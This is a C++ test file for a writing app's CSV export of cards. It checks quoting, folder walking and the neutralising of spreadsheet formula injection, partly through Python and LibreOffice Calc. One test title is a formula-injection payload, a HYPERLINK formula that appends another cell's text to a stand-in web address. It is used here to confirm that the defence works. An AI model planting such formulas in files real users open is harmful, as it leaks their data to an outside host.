/*
 * Checks Csv's text export of a project's cards. Each card below the start folder, at any depth,
 * becomes one line of a bare type label, a quoted title and a quoted summary. The fixture makes a
 * project with a fixed id, and each test adds folders and cards, saves, then calls
 * getCsvWithContext from the top or from a given folder. Tests cover quoting, cards that give no
 * line, a folder cycle, and leading characters a spreadsheet would evaluate. When python3 and
 * soffice are installed, they also check that Python's csv reader and LibreOffice Calc read every
 * field back unchanged and never as a formula.
 */
#include "core/DbHelpersFixture.h"

#include "ExternalTools.h"
#include "RequiredTools.h"
#include "export/Csv.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QTemporaryDir>

namespace {

// A fixed id, so every helper can name the project without looking it up.
const QString ProjectId = QStringLiteral("P");

} // namespace

class CsvTest : public DbHelpersFixture {
protected:
    void SetUp() override
    {
        // The project is saved before any test adds to it.
        addProject(QStringLiteral("Novel"))->setUniqueIdentifier(ProjectId);
        ASSERT_NO_FATAL_FAILURE(save());
    }

    // Adds a card to ProjectId under parent and sets its summary, which stays empty when none is
    // given.
    ProjectItem* card(const QString& parent, qint64 type, const QString& title, qint64 order,
                      const QString& summary = QString())
    {
        ProjectItem* item = addItem(ProjectId, parent, type, title, order);
        item->setSummary(summary);
        return item;
    }

    // Starts at ItemIds::Top unless a folder id is passed, with a fresh Csv on each call.
    QString csv(const QString& start = ItemIds::Top) { return Csv().getCsvWithContext(context(), ProjectId, start); }
};

TEST_F(CsvTest, emptyProjectGivesEmptyText)
{
    // No cards give an empty string, not a header line.
    EXPECT_EQ(csv(), QString());
}

TEST_F(CsvTest, labelsQuotingAndNestedFolderPlace)
{
    card(ItemIds::Top, ProjectItemTypes::Person, QStringLiteral("Ann"), 1, QStringLiteral("tall, \"kind\""));
    ProjectItem* a = addFolder(ProjectId, ItemIds::Top, QStringLiteral("A"), 2);
    ProjectItem* b = addFolder(ProjectId, a->uniqueIdentifier(), QStringLiteral("B"), 1);
    ProjectItem* c = addFolder(ProjectId, b->uniqueIdentifier(), QStringLiteral("C"), 1);
    card(c->uniqueIdentifier(), ProjectItemTypes::Thing, QStringLiteral("Ring"), 1, QStringLiteral("line\nbreak"));
    card(ItemIds::Top, ProjectItemTypes::Story, QStringLiteral("Say \"hi\""), 3);
    card(ItemIds::Top, 42, QStringLiteral("Unknown type"), 4);
    card(ItemIds::Top, ProjectItemTypes::Event, QString(), 5);
    ASSERT_NO_FATAL_FAILURE(save());
    // Folders give no line of their own, yet the Ring three folders deep still appears. Person is
    // labelled Character and Thing Props, and quotes inside a field are doubled. Commas and line
    // breaks stay inside the quotes, and an empty summary is written as two quotes. The card of
    // type 42 and the untitled event give no line.
    EXPECT_EQ(csv(), QStringLiteral("Character,\"Ann\",\"tall, \"\"kind\"\"\"\n"
                                    "Props,\"Ring\",\"line\nbreak\"\n"
                                    "Story,\"Say \"\"hi\"\"\",\"\"\n"));
    // Starting at B gives only what lies under B.
    EXPECT_EQ(csv(b->uniqueIdentifier()), QStringLiteral("Props,\"Ring\",\"line\nbreak\"\n"));
}

TEST_F(CsvTest, folderCycleEndsTheWalk)
{
    ProjectItem* a = addFolder(ProjectId, ItemIds::Top, QStringLiteral("A"), 1);
    ProjectItem* b = addFolder(ProjectId, a->uniqueIdentifier(), QStringLiteral("B"), 1);
    // Makes B the parent of A while A is already B's parent, a two-folder cycle.
    a->setParentItemId(b->uniqueIdentifier());
    card(b->uniqueIdentifier(), ProjectItemTypes::Idea, QStringLiteral("Loop"), 2);
    ASSERT_NO_FATAL_FAILURE(save());
    // The walk from A still yields B's card exactly once and then stops, instead of going round
    // the cycle.
    EXPECT_EQ(csv(a->uniqueIdentifier()), QStringLiteral("Idea,\"Loop\",\"\"\n"));
}

TEST_F(CsvTest, pythonCsvReadsEveryField)
{
    // Skipped when python3 is not available.
    REQUIRE_TOOL("python3");
    card(ItemIds::Top, ProjectItemTypes::Location, QStringLiteral("Inn, \"Red\""), 1, QStringLiteral("two\nlines"));
    card(ItemIds::Top, ProjectItemTypes::Reminder, QStringLiteral("Café"), 2);
    ASSERT_NO_FATAL_FAILURE(save());
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("out.csv"));
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(csv().toUtf8());
    file.close();
    // Python's csv module opens the file with newline='' so line breaks inside quotes stay part of
    // their field, then prints the rows as JSON.
    const ExternalTools::Run run =
        ExternalTools::run(QStringLiteral("python3"),
                           {QStringLiteral("-c"),
                            QStringLiteral("import csv, sys, json\n"
                                           "rows = list(csv.reader(open(sys.argv[1], encoding='utf-8', newline='')))\n"
                                           "sys.stdout.write(json.dumps(rows))\n"),
                            path});
    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
    EXPECT_EQ(QString::fromUtf8(run.out),
              QStringLiteral(
                  "[[\"Location\", \"Inn, \\\"Red\\\"\", \"two\\nlines\"], [\"Reminder\", \"Caf\\u00e9\", \"\"]]"));
}

// Titles and summaries arrive in outlines and backups from other people: none may open in a spreadsheet as a
// formula, which could carry other cells' text to a web address.
TEST_F(CsvTest, fieldsThatASpreadsheetWouldEvaluateStartWithAnApostrophe)
{
    card(ItemIds::Top, ProjectItemTypes::Story, QStringLiteral("=1+1"), 1, QStringLiteral("+2"));
    card(ItemIds::Top, ProjectItemTypes::Idea, QStringLiteral("-3"), 2, QStringLiteral("@SUM(1)"));
    card(ItemIds::Top, ProjectItemTypes::Idea, QStringLiteral("\tTab"), 3, QStringLiteral("\rReturn"));
    card(ItemIds::Top, ProjectItemTypes::Idea, QStringLiteral("a=b+c-d@e"), 4, QStringLiteral(" =not first"));
    card(ItemIds::Top, ProjectItemTypes::Idea, QStringLiteral("'quoted"), 5, QStringLiteral("=\"x\""));
    ASSERT_NO_FATAL_FAILURE(save());
    // Fields starting with =, +, -, @, a tab or a carriage return get an apostrophe inside the
    // quotes. The same characters later in a field, or after a leading space, change nothing, and
    // a field that already starts with an apostrophe is left as it is.
    EXPECT_EQ(csv(), QStringLiteral("Story,\"'=1+1\",\"'+2\"\n"
                                    "Idea,\"'-3\",\"'@SUM(1)\"\n"
                                    "Idea,\"'\tTab\",\"'\rReturn\"\n"
                                    "Idea,\"a=b+c-d@e\",\" =not first\"\n"
                                    "Idea,\"'quoted\",\"'=\"\"x\"\"\"\n"));
}

TEST_F(CsvTest, libreOfficeCalcOpensEveryFieldAsTheCardsTextNeverAsAFormula)
{
    REQUIRE_TOOL("soffice");
    REQUIRE_TOOL("python3");
    // Every title and summary but the last two summaries starts with a character Calc could
    // evaluate; those two check that ordinary text and a bare number come through untouched.
    const QList<std::pair<QString, QString>> cards = {
        {QStringLiteral("=HYPERLINK(\"http://example.invalid/?x=\"&A1,\"click\")"), QStringLiteral("=1+1")},
        {QStringLiteral("+1+1"), QStringLiteral("-1+1")},
        {QStringLiteral("@SUM(1,2)"), QStringLiteral("\t=1+1")},
        {QStringLiteral("\r=1+1"), QStringLiteral("Plain, \"quoted\" - text")},
        {QStringLiteral("-"), QStringLiteral("42")},
    };
    qint64 order = 0;
    for (const auto& [title, summary] : cards)
        card(ItemIds::Top, ProjectItemTypes::Story, title, ++order, summary);
    ASSERT_NO_FATAL_FAILURE(save());
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("cards.csv"));
    {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(csv().toUtf8());
    }
    // Calc's own default import: formulas are evaluated.
    const ExternalTools::Run converted = ExternalTools::sofficeConvert({path}, QStringLiteral("fods"), dir.path());
    ASSERT_TRUE(converted.finished) << "soffice did not finish in time";
    ASSERT_TRUE(QFile::exists(dir.filePath(QStringLiteral("cards.fods")))) << converted.err.toStdString();
    // Each cell's formula flag and its text as Calc shows it: tabs, runs of blanks and paragraphs written back.
    const ExternalTools::Run cells = ExternalTools::run(
        QStringLiteral("python3"),
        {QStringLiteral("-c"),
         QStringLiteral(
             "import json, sys\n"
             "import xml.etree.ElementTree as ET\n"
             "T = '{urn:oasis:names:tc:opendocument:xmlns:table:1.0}'\n"
             "X = '{urn:oasis:names:tc:opendocument:xmlns:text:1.0}'\n"
             "def text(e):\n"
             "    out = e.text or ''\n"
             "    for c in e:\n"
             "        if c.tag == X + 'tab': out += '\\t'\n"
             "        elif c.tag == X + 's': out += ' ' * int(c.get(X + 'c', '1'))\n"
             "        elif c.tag == X + 'line-break': out += '\\n'\n"
             "        else: out += text(c)\n"
             "        out += c.tail or ''\n"
             "    return out\n"
             "rows = []\n"
             "for row in ET.parse(sys.argv[1]).iter(T + 'table-row'):\n"
             "    cells = [[c.get(T + 'formula') is not None, '\\n'.join(text(p) for p in c.findall(X + 'p'))]\n"
             "             for c in row.findall(T + 'table-cell') if c.findall(X + 'p')]\n"
             "    if cells: rows.append(cells)\n"
             "json.dump(rows, sys.stdout)\n"),
         dir.filePath(QStringLiteral("cards.fods"))});
    ASSERT_EQ(cells.exitCode, 0) << cells.err.toStdString();
    // One JSON row for each card, and each cell is a pair of its formula flag and its shown text.
    const QJsonArray rows = QJsonDocument::fromJson(cells.out).array();
    ASSERT_EQ(rows.size(), cards.size()) << cells.out.toStdString();
    for (qsizetype row = 0; row < rows.size(); ++row) {
        const QJsonArray fields = rows.at(row).toArray();
        // Three cells per row: type, title and summary.
        ASSERT_EQ(fields.size(), 3) << row;
        EXPECT_EQ(fields.at(0).toArray().at(1).toString(), QStringLiteral("Story"));
        for (const int column : {1, 2}) {
            const QJsonArray cell = fields.at(column).toArray();
            const QString written = column == 1 ? cards.at(row).first : cards.at(row).second;
            EXPECT_FALSE(cell.at(0).toBool()) << "a formula: " << written.toStdString();
            // Calc shows a carriage return as a line break, and keeps the apostrophe as part of the text.
            const QString shown = QString(written).replace(QLatin1Char('\r'), QLatin1Char('\n'));
            const QString text = cell.at(1).toString();
            EXPECT_TRUE(text == shown || text == QLatin1Char('\'') + shown)
                << text.toStdString() << " for " << written.toStdString();
            // Only fields starting with one of these six characters should gain the apostrophe;
            // every field in the list has a first character, so front() always has one to read.
            const bool evaluable = QStringLiteral("=+-@\t\r").contains(written.front());
            EXPECT_EQ(text.startsWith(QLatin1Char('\'')), evaluable) << written.toStdString();
        }
    }
}
